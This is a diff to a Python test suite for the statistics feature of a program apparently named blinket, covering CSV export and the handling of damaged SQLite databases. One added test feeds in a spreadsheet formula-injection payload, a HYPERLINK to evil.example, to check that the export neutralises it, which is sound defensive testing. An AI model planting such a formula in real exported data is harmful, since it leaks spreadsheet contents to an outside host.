@@ -2,12 +2,16 @@
 instances add up in blinket-stats.sqlite; `blinket stats` reads it beside a
 running instance (text and CSV); the headless `stats` command; a load run with
 logging off whose database total equals the counter; a killed program loses
-at most one flush interval; a damaged, locked, read-only or size-limited database never
-stops serving or counting, and is said once. Usage: stats_test.py path/to/blinket"""
+at most one flush interval; a damaged database is reported by `blinket stats`
+and moved aside by the program, which starts a new one; a locked, read-only or
+size-limited one never stops serving or counting, and is said once.
+Usage: stats_test.py path/to/blinket"""
 import csv
+import glob
 import http.client
 import io
 import os
+import re
 import signal
 import socket
 import sqlite3
@@ -121,6 +125,19 @@ class Stats(unittest.TestCase):
         self.assertEqual(stats_command(self.home, "--days", "0")[0], 2)
         self.assertEqual(stats_command(self.home, "--top")[0], 2)
 
+    def test_csv_never_hands_a_spreadsheet_a_formula(self):
+        b = self.start()
+        formula = '=HYPERLINK("//evil.example/?"&A1,"Click")'
+        hit(b.port, formula)
+        hit(b.port, "-12", "https://news.example/")
+        self.assertEqual(b.exit(), (0, "2 Hits"))
+        code, out, _ = stats_command(self.home, "--csv")
+        self.assertEqual(code, 0)
+        self.assertIn('\nhost,"\'=hyperlink(""//evil.example/?""&a1,""click"")",1,50.0\n', out)
+        rows = csv_rows(out)
+        self.assertEqual(rows[("host", "'" + formula.lower())], 1)
+        self.assertEqual(rows[("host", "-12")], 1)
+
     def test_load_with_logging_off_database_equals_counter(self):
         b = self.start()
         threads, per_thread = 8, 250
@@ -212,18 +229,76 @@ class Stats(unittest.TestCase):
         b.send("stats")
         b.wait_line(rf"^ +{total} +100\.0%  ads\.example$")
 
-    def test_damaged_database_is_said_once_and_counting_goes_on(self):
-        with open(os.path.join(self.home, DB), "wb") as f:
-            f.write(b"not a database" * 1000)
+    def asides(self):
+        """The damaged files moved aside (not their logs)."""
+        return [path for path in glob.glob(os.path.join(self.home, DB + ".damaged-*"))
+                if re.search(r"\.damaged-\d{4}-\d{2}-\d{2}$", path)]
+
+    def assert_moved_aside_once(self, b, reason):
+        """One line says the damaged file went aside, and where; it is there."""
+        err = [line for line in b.stderr if "statistics" in line]
+        self.assertEqual(len(err), 1, err)
+        (aside,) = self.asides()
+        self.assertEqual(err[0], f"blinket: the statistics file {os.path.join(self.home, DB)} was damaged ({reason});"
+                                 f" it is kept as {aside} and a new one is started")
+
+    def test_damaged_database_is_reported_moved_aside_and_started_anew(self):
+        for damage, reason in (("garbage", "file is not a database"), ("pages", "database disk image is malformed")):
+            with self.subTest(damage):
+                self.tearDown()
+                self.setUp()
+                path = os.path.join(self.home, DB)
+                if damage == "garbage":
+                    with open(path, "wb") as f:
+                        f.write(b"not a database" * 1000)
+                else:
+                    first = self.start()
+                    for i in range(300):
+                        hit(first.port, f"h{i}.example")
+                    self.assertEqual(first.exit(), (0, "300 Hits"))
+                    with open(path, "r+b") as f:
+                        f.seek(8192)
+                        f.write(b"\xa5" * (os.path.getsize(path) - 8192))
+                # Said, and no figures made up: not "0 hits".
+                code, out, err = stats_command(self.home, "--days", "2")
+                self.assertEqual((code, out), (1, ""))
+                self.assertIn(f"{path} is damaged (", err)
+
+                b = self.start()
+                wait_until(self.asides, "the damaged file moved aside")
+                self.check_serving_on_through(b, 3, 3)
+                self.assertEqual(b.exit(), (0, "3 Hits"))
+                self.assert_moved_aside_once(b, reason)
+                self.assertEqual(db_total(self.home), 3)
+                self.assertEqual(csv_rows(stats_command(self.home, "--csv")[1])[("total", "")], 3)
+                # The next run finds the new file whole.
+                again = self.start()
+                hit(again.port, "ads.example")
+                self.assertEqual(again.exit(), (0, "1 Hits"))
+                self.assertEqual([line for line in again.stderr if "statistics" in line], [])
+                self.assertEqual(db_total(self.home), 4)
+
+    def test_database_cut_short_under_the_program_is_moved_aside(self):
+        first = self.start()
+        for i in range(200):
+            hit(first.port, f"h{i}.example")
+        self.assertEqual(first.exit(), (0, "200 Hits"))
         b = self.start()
-        self.check_serving_on_through(b, 3, 3)
-        wait_until(lambda: any("statistics cannot be kept" in line for line in b.stderr), "the note")
-        time.sleep(6)  # another flush round or more: still one note
-        self.check_serving_on_through(b, 3, 6)
-        self.assertEqual(b.exit(), (0, "6 Hits"))
-        err = "\n".join(b.stderr)
-        self.assertEqual(err.count("statistics cannot be kept"), 1, err)
-        self.assertIn("counting goes on in memory", err)
+        hit(b.port, "before.example")
+        wait_until(lambda: db_total(self.home) == 201, "the flush")
+        os.truncate(os.path.join(self.home, DB), 0)
+        # An empty file is no statistics yet (opened, SQLite would delete the
+        # running program's log).
+        code, out, err = stats_command(self.home, "--csv")
+        self.assertEqual(code, 0)
+        hit(b.port, "after.example")
+        hit(b.port, "after.example")
+        wait_until(self.asides, "the cut file moved aside")
+        wait_until(lambda: csv_rows(stats_command(self.home, "--csv")[1]).get(("host", "after.example")) == 2,
+                   "the new file")
+        self.assertEqual(b.exit(), (0, "3 Hits"))
+        self.assert_moved_aside_once(b, "the file was cut short")
+        self.assertEqual(db_total(self.home), 2)
 
     def test_read_only_folder_counts_in_memory(self):
         first = self.start()
